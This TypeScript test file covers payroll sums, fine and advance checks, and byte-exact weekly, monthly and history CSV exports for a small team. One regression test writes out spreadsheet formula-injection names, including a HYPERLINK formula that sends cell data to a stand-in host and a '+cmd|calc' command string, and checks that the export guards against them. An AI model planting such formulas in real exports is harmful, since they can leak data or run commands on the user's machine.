/**
 * Payroll sums and the payroll CSV files: rows of a week, of the whole period and of a month, the
 * name order, the ledger reading rules, the fine and advance checks and the files byte for byte.
 */
import { describe, it } from 'node:test';
import assert from 'node:assert/strict';
import {
  ALL, fineToStore, isAdvance, isMonthlyFine, isWeeklyFine, markDiffers, monthlyRowOf, monthlyRowsOf, ownPay, payrollNames, weeklyMarkedSum, weeklyRowOf,
  weeklyRows,
  type PayrollSource,
} from '../../rules/payroll.ts';
import { csvText, monthlyCsv, monthlyCsvName, plainNumber, weeklyCsv, weeklyCsvName } from '../../rules/csv.ts';
import type { Payments, ScheduleEntry } from '../../rules/types.ts';
import type { MonthlyRow } from '../../rules/payroll.ts';
import type { HistoryEntry } from '../../rules/change-history.ts';
import { historyCsv } from '../../workspace/history/history-rules.ts';

/**
 * Feeds one small in-memory point through the payroll functions and compares the rows, a member's
 * own pay and the CSV texts with sums worked out by hand. The fixture is shared by most cases and
 * is not changed by them: variations are spread copies. Rows from weeklyRows and monthlyRowsOf go
 * straight into weeklyCsv and monthlyCsv, so a wrong sum also shows up in the file texts. The
 * counter gives each built entry its own id.
 */
let n = 0;
/**
 * Builds an entry whose pay is already fixed, so these tests add up stored pay and price nothing.
 * The times matter for the kind "hour": 09:00 to 13:30 counts as 4.5 hours, while the pay stays at
 * the 1800 given.
 */
const entry = (date: string, employee: string, kind: ScheduleEntry['kind'], pay: number, start = '09:00', end = '21:00'): ScheduleEntry => ({
  id: `e${++n}`, date, position: 0, employee, jobRoleId: '', jobRoleName: '', kind, start, end, pay,
});

/**
 * Both dates are Mondays, and a week is addressed by the date of its Monday. WEEK runs from the
 * 19th to the 25th, so the entry of the 25th is inside it and those of the 18th and the 26th are
 * outside.
 */
const WEEK = '2026-10-19';
const NEXT = '2026-10-26';

/** Анна and Борис are on the team; Гоша left it and has an entry only in the week after. */
const source: PayrollSource = {
  employees: ['Анна', 'Борис'],
  schedule: [
    entry('2026-10-19', 'Анна', 'shift', 3000),
    entry('2026-10-20', 'Анна', 'half', 1600.005),
    entry('2026-10-21', 'Анна', 'hour', 1800, '09:00', '13:30'),
    entry('2026-10-25', 'Борис', 'shift', 2801),
    entry('2026-10-26', 'Гоша', 'shift', 3000),
    entry('2026-10-27', 'Анна', 'shift', 3000),
    entry('2026-10-18', 'Борис', 'shift', 1000), // the Sunday before the week
    entry('2026-11-02', '', 'shift', 500), // a nameless entry lists no one
  ],
  payments: {
    __fines: { [`${WEEK}|Анна`]: 150, [`${NEXT}|Анна`]: 200, [`2026-09-28|Анна`]: 50, [`2026-10|Анна`]: -25, [`${WEEK}|Анна-Мария`]: 999 },
    __advances: { '2026-10|Анна': { amount: 5000, at: '2026-10-15T10:00:00.000Z' }, '2026-10|Борис': { amount: 700 } },
    [`${WEEK}|Анна`]: { amount: 6250, at: '2026-10-25T18:00:00.000Z' },
    'all|Борис': { amount: 1 },
    'salary|2026-10|Борис': { amount: 3801 },
  },
};

describe('payroll rows', () => {
  it('lists the team first, then former employees found anywhere in the schedule, each once', () => {
    assert.deepEqual(payrollNames(source), ['Анна', 'Борис', 'Гоша']);
    // Repeats are dropped from the team list as well as from the schedule. Вера comes after Анна
    // although her entry is the first in the schedule, because the team goes ahead of former
    // employees.
    assert.deepEqual(payrollNames({ employees: ['Анна', 'Анна'], schedule: [entry(WEEK, 'Вера', 'shift', 1), entry(WEEK, 'Анна', 'shift', 1), entry(WEEK, 'Вера', 'shift', 1)] }), ['Анна', 'Вера']);
    assert.deepEqual(payrollNames({}), []);
  });

  it('sums a week: shifts and halves count as shifts, hourly work as hours, gross and net to kopecks', () => {
    const rows = weeklyRows(source, WEEK);
    assert.deepEqual(rows, [
      { name: 'Анна', gross: 6400.01, fine: 150, net: 6250.01, paidByWeeks: 0, due: 6250.01, shifts: 2, hours: 4.5 },
      { name: 'Борис', gross: 2801, fine: 0, net: 2801, paidByWeeks: 0, due: 2801, shifts: 1, hours: 0 },
      // The former employee is listed with zeros in a week without their entries.
      { name: 'Гоша', gross: 0, fine: 0, net: 0, paidByWeeks: 0, due: 0, shifts: 0, hours: 0 },
    ]);
    assert.deepEqual(weeklyRowOf(source, WEEK, 'Анна'), rows[0]);
    assert.equal(weeklyRows(source, NEXT)[2]!.gross, 3000);
  });

  it('sums the whole period with every fine of the employee, whatever its period', () => {
    const [anna, boris, gosha] = weeklyRows(source, ALL);
    // The week of 2026-10-19 is marked paid with 6 250: the whole period has the rest to pay.
    assert.deepEqual(anna, { name: 'Анна', gross: 9400.01, fine: 375, net: 9025.01, paidByWeeks: 6250, due: 2775.01, shifts: 3, hours: 4.5 });
    assert.equal(boris!.gross, 3801);
    assert.equal(gosha!.shifts, 1);
    // "Анна-Мария" does not end in "|Анна".
    assert.equal(weeklyRowOf(source, ALL, 'Анна').fine, 375);
  });

  it('reads fines the same way for a whole table and for one row, names with "|" included', () => {
    // One name is the tail of the other, so matching keys by their ending gives the shorter name
    // the fines of both: 7 + 1 + 2 = 10 for Анна and 7 + 2 = 9 for "Ли|Анна".
    const piped: PayrollSource = { employees: ['Анна', 'Ли|Анна'], payments: { __fines: { [`${WEEK}|Ли|Анна`]: 7, [`${WEEK}|Анна`]: 1, '2026-10|Ли|Анна': 2 } } };
    // A key ends in "|Анна" for both names, as the ledger reading rules say.
    assert.deepEqual(weeklyRows(piped, ALL).map((r) => r.fine), [10, 9]);
    // The Monday of WEEK lies in October and the third key is the month's own, so the month gives
    // the same sums as the whole period.
    assert.deepEqual(monthlyRowsOf(piped, '2026-10').map((r) => r.fine), [10, 9]);
    for (const name of ['Анна', 'Ли|Анна']) {
      // The single-row functions must read the ledger exactly as the tables do, or one employee
      // would show two different fines.
      assert.equal(weeklyRowOf(piped, ALL, name).fine, weeklyRows(piped, ALL).find((r) => r.name === name)!.fine, name);
      assert.equal(monthlyRowOf(piped, '2026-10', name).fine, monthlyRowsOf(piped, '2026-10').find((r) => r.name === name)!.fine, name);
    }
  });

  it('sums a month: weekly fines count in the month of their Monday, only a paid advance is deducted', () => {
    const october = monthlyRowsOf(source, '2026-10');
    const [anna, boris] = october;
    // 150 and 200 (weeks of October) and −25 (the month's own); the week of 2026-09-28 stays in September.
    assert.equal(anna!.fine, 325);
    assert.equal(anna!.gross, 9400.01);
    assert.equal(anna!.advancePaid, 5000);
    // 9400.01 − 325 − 5000 = 4075.01.
    assert.equal(anna!.net, 4075.01);
    // An entered advance is shown but changes no sum.
    assert.deepEqual(boris!.advance, { amount: 700 });
    // The time in "at" is what makes an advance paid. The record of Борис has an amount of 700 but
    // no time, so nothing is deducted from his 3801.
    assert.equal(boris!.advancePaid, 0);
    assert.equal(boris!.net, 3801);
    assert.deepEqual(boris!.salary, { amount: 3801 });
    // Гоша has no advance record, yet the row carries an object with amount 0 and not null or
    // undefined.
    assert.deepEqual(october[2]!.advance, { amount: 0 });
    // The week of 28 September runs into October, but its Monday decides, so the 50 lands here.
    // Анна is listed although she has no entry in September.
    assert.equal(monthlyRowsOf(source, '2026-09')[0]!.fine, 50);
    assert.deepEqual(monthlyRowOf(source, '2026-10', 'Анна'), anna);
  });

  it('reads a broken ledger as empty', () => {
    // The cast lets through shapes the type forbids: null for the fines, text for the advances and
    // a bare number for a mark. Each must read as absent and must not throw.
    const broken = { ...source, payments: { __fines: null, __advances: 'x', [`${WEEK}|Анна`]: 5 } as unknown as Payments };
    assert.equal(weeklyRows(broken, WEEK)[0]!.fine, 0);
    assert.equal(monthlyRowsOf(broken, '2026-10')[0]!.advancePaid, 0);
    assert.equal(ownPay(broken, 'Анна', false, WEEK).marked, false);
    assert.equal(weeklyRows({ ...source, payments: null }, ALL)[0]!.fine, 0);
    // A key inherited from Object.prototype is no fine.
    assert.equal(weeklyRows({ employees: ['constructor'], payments: {} }, 'toString')[0]!.fine, 0);
  });

  it('gives a member their own pay: every entry counts, every sum to kopecks', () => {
    const cases: [string, boolean, string, Partial<ReturnType<typeof ownPay>>][] = [
      ['Анна', false, WEEK, { shifts: 3, accrued: 6400.01, corrections: 150, paidAdvance: 0, remainder: 6250.01, marked: true }],
      ['Анна', true, '2026-10', { shifts: 4, corrections: 325, paidAdvance: 5000, marked: false }],
      ['Борис', true, '2026-10', { shifts: 2, accrued: 3801, paidAdvance: 0, remainder: 3801, marked: true }],
      ['', false, WEEK, { shifts: 0, accrued: 0, corrections: 0, remainder: 0, marked: false }],
      ['', true, '2026-10', { shifts: 0, accrued: 0, remainder: 0, marked: false }],
    ];
    for (const [name, monthly, period, expected] of cases) {
      const got = ownPay(source, name, monthly, period);
      for (const [k, v] of Object.entries(expected)) assert.equal(got[k as keyof typeof got], v, `${name || '(empty)'} ${period} ${k}`);
    }
    const refund = ownPay({ schedule: [entry(WEEK, 'Вера', 'shift', 3000)], payments: { __fines: { [`${WEEK}|Вера`]: -300 } } }, 'Вера', false, WEEK);
    assert.equal(refund.remainder, 3300);
  });

  it('warns about a mark only when its amount is a kopeck or more away from the net', () => {
    // A difference of one kopeck must warn in both directions. A mark without an amount, or no
    // mark at all, has nothing to compare and gives no warning.
    const cases: [Parameters<typeof markDiffers>[0], number, boolean][] = [
      [{ amount: 100 }, 100, false],
      [{ amount: 100 }, 100.01, true],
      [{ amount: 100.01 }, 100, true],
      [{ at: 'x' }, 5, false],
      [null, 5, false],
    ];
    for (const [mark, net, expected] of cases) assert.equal(markDiffers(mark, net), expected, JSON.stringify([mark, net]));
  });
});

describe('regressions', () => {
  const shiftEach = (names: string[], pay: number, date = WEEK) => names.map((name) => entry(date, name, 'shift', pay));

  it('sums of kopeck amounts carry no floating-point noise into rows, totals and files', () => {
    // Three shifts at 1 000,05 (one each) and fines of 100, 100.1 and 200.2 for one person.
    const three: PayrollSource = {
      employees: ['А', 'Б', 'В'],
      schedule: shiftEach(['А', 'Б', 'В'], 1000.05),
      payments: { __fines: { [`${WEEK}|А`]: 100, [`${NEXT}|А`]: 100.1, '2026-10|А': 200.2 } },
    };
    const [a] = weeklyRows(three, ALL);
    assert.equal(a!.fine, 400.3);
    assert.equal(a!.net, 599.75);
    assert.equal(monthlyRowsOf(three, '2026-10')[0]!.fine, 400.3);
    assert.equal(ownPay(three, 'А', true, '2026-10').corrections, 400.3);
    const week = weeklyCsv(weeklyRows({ ...three, payments: {} }, WEEK), {}, WEEK).split('\r\n');
    assert.equal(week.at(-1), '"Общий фонд";"";"";"3000.15";"0";"3000.15";"";"";""');
    const whole = weeklyCsv(weeklyRows(three, ALL), three.payments, ALL).split('\r\n');
    assert.equal(whole[1], '"А";"1";"0";"1000.05";"400.3";"599.75";"Не выплачено";"";""');
    assert.equal(whole.at(-1), '"Общий фонд";"";"";"3000.15";"400.3";"2599.85";"";"";""');
    // A mark's amount stored with noise by an older server is written to kopecks too.
    const noisy = weeklyCsv(weeklyRows(three, WEEK), { [`${WEEK}|Б`]: { amount: 0.1 + 0.2, at: 'x' } }, WEEK).split('\r\n');
    assert.equal(noisy[2], '"Б";"1";"0";"1000.05";"0";"1000.05";"Выплачено";"0.3";"x"');
  });

  it('a fine typed into a field that shows several periods stores only the difference', () => {
    const payments: Payments = { __fines: { [`${WEEK}|Анна`]: 100, [`${NEXT}|Анна`]: 0.1, '2026-09-28|Анна': 50, 'all|Анна': 7, [`${WEEK}|Ли|Анна`]: 3 } };
    const cases: [string, string, number, number][] = [
      // key, prefix (the sum the field shows), typed, stored
      // October shows the weekly 100 and 0.1 and (a key ending in "|Анна") Ли|Анна's 3: the month adds 16.9.
      ['2026-10|Анна', '2026-10', 120, 16.9],
      ['2026-10|Анна', '2026-10', 0, -103.1],
      ['2026-09|Анна', '2026-09', 50, 0],
      ['all|Анна', '', 400.3, 247.2], // every other fine counts (153.1), Ли|Анна's too
    ];
    for (const [key, prefix, typed, stored] of cases) {
      const value = fineToStore(payments, 'Анна', key, typed, prefix);
      assert.equal(value, stored, `${key} ${typed}`);
      const after: Payments = { ...payments, __fines: { ...payments.__fines, [key]: value } };
      const shown = prefix ? monthlyRowsOf({ employees: ['Анна'], payments: after }, prefix)[0]!.fine : weeklyRows({ employees: ['Анна'], payments: after }, ALL)[0]!.fine;
      assert.equal(shown, typed, `${key}: the field then shows what was typed`);
    }
  });

  it('the whole period pays only what the weekly marks left, and nothing once they cover it', () => {
    const team: PayrollSource = { employees: ['Анна'], schedule: [...shiftEach(['Анна'], 6000), ...shiftEach(['Анна'], 6000, NEXT), ...shiftEach(['Анна'], 3000, '2026-11-02')] };
    const cases: [string, Payments, number, number][] = [
      ['no weekly marks', {}, 0, 15000],
      ['two weeks marked', { [`${WEEK}|Анна`]: { amount: 6000, at: 'x' }, [`${NEXT}|Анна`]: { amount: 6000, at: 'x' } }, 12000, 3000],
      ['every week marked', { [`${WEEK}|Анна`]: { amount: 6000 }, [`${NEXT}|Анна`]: { amount: 6000 }, '2026-11-02|Анна': { amount: 3000 } }, 15000, 0],
      ['a mark without an amount, a month key and another name', { [`${WEEK}|Анна`]: { at: 'x' }, 'salary|2026-10|Анна': { amount: 9 }, 'all|Анна': { amount: 5 }, [`${NEXT}|Ли|Анна`]: { amount: 4 } }, 0, 15000],
      ['noisy amounts', { [`${WEEK}|Анна`]: { amount: 0.1 }, [`${NEXT}|Анна`]: { amount: 0.2 } }, 0.3, 14999.7],
    ];
    for (const [name, payments, paidByWeeks, due] of cases) {
      const row = weeklyRows({ ...team, payments }, ALL)[0]!;
      assert.deepEqual([row.paidByWeeks, row.due], [paidByWeeks, due], name);
      assert.deepEqual(weeklyRowOf({ ...team, payments }, ALL, 'Анна'), row, `${name}: one row as the server reads it`);
      assert.equal(weeklyMarkedSum(payments, 'Анна'), paidByWeeks, name);
      // A week's own row is not reduced by its own or another week's mark.
      assert.deepEqual([weeklyRows({ ...team, payments }, WEEK)[0]!.due], [6000], name);
    }
  });
});

describe('fine and advance checks', () => {
  it('accepts whole kopecks within the bounds and refuses the rest', () => {
    // The limits of 1,000,000 are inclusive. Below zero only fines are accepted, since a negative
    // fine is a refund, while an advance starts at 0. The sum 0.1 + 0.2 is 0.30000000000000004 in
    // binary and still passes, so the whole-kopeck check has to allow a tiny error; 0.005 is half
    // a kopeck and is far beyond it.
    const cases: [number, boolean, boolean, boolean][] = [
      // value, weekly fine, monthly fine, advance
      [0, true, true, true],
      [150, true, true, true],
      [0.01, true, true, true],
      [0.005, false, false, false],
      [12.3456, false, false, false],
      [1_000_000, true, true, true],
      [-1_000_000, true, true, false],
      [1_000_000.01, false, false, false],
      [-1, true, true, false],
      [0.1 + 0.2, true, true, true],
      [1.000009, false, true, true], // 0.001 of a kopeck: only the monthly checks allow it
      [Number.NaN, false, false, false],
      [Number.POSITIVE_INFINITY, false, false, false],
    ];
    for (const [value, weekly, monthly, advance] of cases) {
      assert.deepEqual([isWeeklyFine(value), isMonthlyFine(value), isAdvance(value)], [weekly, monthly, advance], String(value));
    }
  });
});

describe('payroll CSV', () => {
  it('writes numbers as their shortest plain decimal text', () => {
    // JavaScript itself prints 1e-7 as "1e-7" and 1e21 as "1e+21", so such values have to be
    // unfolded into plain digits.
    const cases: [number, string][] = [
      [0, '0'], [-0, '0'], [4.5, '4.5'], [1234.5, '1234.5'], [0.1 + 0.2, '0.30000000000000004'], [-150, '-150'],
      [1e-7, '0.0000001'], [-1.5e-9, '-0.0000000015'], [1e21, '1000000000000000000000'], [1.25e22, '12500000000000000000000'],
    ];
    for (const [value, text] of cases) assert.equal(plainNumber(value), text);
  });

  it('writes the weekly file byte for byte, a name with a double quote included', () => {
    // Replacing the team turns Борис into a former employee: he moves behind the new member but
    // keeps his 2801.
    const rows = weeklyRows({ ...source, employees: ['Анна', 'Ли "Младший"'] }, WEEK);
    // The paid column shows the amount stored in the mark, 6250, and not the net of 6250.01. The
    // total line adds up the rows: 6400.01 + 2801 = 9201.01, less 150 is 9051.01.
    const text = weeklyCsv(rows, source.payments, WEEK);
    assert.equal(
      text,
      '\uFEFF"Сотрудник";"Смены";"Почасовая работа, ч";"Начислено";"Штраф / возврат";"К выплате";"Статус выплаты";"Выплачено";"Дата отметки"\r\n' +
        '"Анна";"2";"4.5";"6400.01";"150";"6250.01";"Выплачено";"6250";"2026-10-25T18:00:00.000Z"\r\n' +
        '"Ли ""Младший""";"0";"0";"0";"0";"0";"Не выплачено";"";""\r\n' +
        '"Борис";"1";"0";"2801";"0";"2801";"Не выплачено";"";""\r\n' +
        '"Гоша";"0";"0";"0";"0";"0";"Не выплачено";"";""\r\n' +
        '"Общий фонд";"";"";"9201.01";"150";"9051.01";"";"";""',
    );
    // The leading U+FEFF must become the three bytes EF BB BF, the UTF-8 byte order mark.
    const bytes = Buffer.from(text, 'utf8');
    assert.deepEqual([...bytes.subarray(0, 3)], [0xef, 0xbb, 0xbf]);
  });

  it('writes a team without entries with zeros and the whole-period marks under "all"', () => {
    // The mark has a time but no amount. It still counts as paid, and its amount cell stays empty
    // instead of showing 0.
    const empty = weeklyCsv(weeklyRows({ employees: ['Вера'] }, ALL), { 'all|Вера': { at: '2026-10-01T00:00:00.000Z' } }, ALL);
    assert.equal(
      empty.split('\r\n').slice(1).join('\n'),
      '"Вера";"0";"0";"0";"0";"0";"Выплачено";"";"2026-10-01T00:00:00.000Z"\n"Общий фонд";"";"";"0";"0";"0";"";"";""',
    );
    // No team at all: the header and the total line.
    assert.equal(weeklyCsv([], {}, WEEK).split('\r\n').length, 2);
  });

  it('writes the monthly file without a total line', () => {
    // Only the salary record sets the last column, so the weekly mark of Анна leaves her at "Нет".
    // The unpaid advance of Борис is written as 0.
    assert.equal(
      monthlyCsv(monthlyRowsOf(source, '2026-10')),
      '\uFEFF"Сотрудник";"Начислено";"Штрафы";"Аванс выплачен";"Остаток";"Зарплата выплачена"\r\n' +
        '"Анна";"9400.01";"325";"5000";"4075.01";"Нет"\r\n' +
        '"Борис";"3801";"0";"0";"3801";"Да"\r\n' +
        '"Гоша";"3000";"0";"0";"3000";"Нет"',
    );
    // Each cell is quoted, which keeps the semicolon inside "a;b" from starting a new column. Null
    // gives an empty quoted cell, and no line break follows the last row.
    assert.equal(csvText([['a;b', null, 1.5]]), '\uFEFF"a;b";"";"1.5"');
  });

  it('employee names that start a spreadsheet formula reached the payroll and history files unguarded', () => {
    const names = ['=HYPERLINK("http://x.test/?"&A1;"Нажми")', '+cmd|calc', '-2+3', '@SUM(A1:A9)', '\tТаб', '\rВозврат'];
    const guarded = ['\'=HYPERLINK(""http://x.test/?""&A1;""Нажми"")', "'+cmd|calc", "'-2+3", "'@SUM(A1:A9)", "'\tТаб", "'\rВозврат"];
    const weekly = weeklyCsv(names.map((name) => ({ name, shifts: 1, hours: 0, gross: 100, fine: -50, net: 150 })), {}, WEEK);
    const monthly = monthlyCsv(names.map((name) => ({ name, gross: 100, fine: -50, advance: null, advancePaid: 0, net: 150, salary: null }) as unknown as MonthlyRow));
    const history = historyCsv(names.map((name, i) => ({ id: String(i), at: '2026-05-06T05:30:00.000Z', actor: 'owner' as const, who: name, kind: 'assign' as HistoryEntry['kind'], what: 'Смена.', employee: name, day: null })), 'UTC');
    const firstCells = (text: string) => text.slice(1).split(/\r\n(?=")/).slice(1, 1 + names.length).map((line) => /^"((?:[^"]|"")*)"/.exec(line)![1]);
    assert.deepEqual(firstCells(weekly), guarded, 'weekly');
    assert.deepEqual(firstCells(monthly), guarded, 'monthly');
    assert.ok(history.includes(`"${guarded[2]}";"владелец";"Смена.";"${guarded[2]}"`), 'history: who and employee');
    // Numbers stay numbers: a negative fine is not a formula and keeps no apostrophe.
    assert.match(weekly, /"-50";"150"/);
    assert.match(monthly, /"-50";"0";"150"/);
    assert.equal(csvText([['Обычная - строка', 'a=b', -1.5, '', null]]), '\uFEFF"Обычная - строка";"a=b";"-1.5";"";""');
  });

  it('names the files by period', () => {
    assert.deepEqual([weeklyCsvName(WEEK), weeklyCsvName(ALL), monthlyCsvName('2026-10')], ['Orvelo_зарплата_2026-10-19.csv', 'Orvelo_зарплата_весь_период.csv', 'Зарплата_2026-10.csv']);
  });
});
